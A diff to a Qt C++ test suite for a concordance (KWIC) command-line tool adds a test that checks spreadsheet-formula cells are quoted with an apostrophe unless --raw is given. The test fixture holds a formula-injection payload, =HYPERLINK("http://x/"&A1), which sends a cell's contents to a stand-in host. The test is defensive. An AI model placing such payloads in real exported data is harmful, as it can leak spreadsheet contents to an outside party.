@@ -47,6 +47,7 @@ private Q_SLOTS:
     void variantMarkMarksThePrintedGlyphs();
     void variantsUseTheInstalledTableOnAnyCollection();
     void kwicPrintsTheConcordanceOfTheSampleCollection();
+    void kwicQuotesFormulaCellsUnlessRaw();
     void markOnACollectionWithoutItsTmpUsesTheCache();
     void largeCollectionWithoutIndexIsToldOnATerminal();
     void kwicRefusesWhatItCannotDo_data();
@@ -357,6 +358,22 @@ void TestCli::kwicRefusesWhatItCannotDo()
     QCOMPARE(run.out, QByteArray());
     QVERIFY2(run.err.contains(err), run.err.constData());
 }
+// A title or context that a spreadsheet would run as a formula gets an
+// apostrophe; --raw gives the text as it is, for scripts.
+void TestCli::kwicQuotesFormulaCellsUnlessRaw()
+{
+    QTemporaryDir dir;
+    QVERIFY(writeTestDatabase(dir.path(), {{u"=HYPERLINK(\"http://x/\"&A1)"_qs, u"p.htm"_qs, u"-桂枝湯"_qs,
+                                             u"1990-01-01 00:00:00"_qs}}));
+    const QStringList kwic{u"kwic"_qs, u"--program-folder"_qs, dir.path(), u"桂枝"_qs};
+    const Run quoted = runCli(kwic);
+    QCOMPARE(quoted.exitCode, 0);
+    QCOMPARE(quoted.out, u"'=HYPERLINK(\"http://x/\"&A1)\tp.htm\t'-\t桂枝\t湯\n"_qs.toUtf8());
+    const Run raw = runCli(QStringList{u"kwic"_qs, u"--raw"_qs} + kwic.mid(1));
+    QCOMPARE(raw.exitCode, 0);
+    QCOMPARE(raw.out, u"=HYPERLINK(\"http://x/\"&A1)\tp.htm\t-\t桂枝\t湯\n"_qs.toUtf8());
+}
+
 // Where DIR/tmp cannot be written, the marked page goes to the work folder
 // the window uses (the reader's cache), its path on standard output, exit 0;
 // what stands at DIR/tmp is left alone. A writable tmp is used as before,
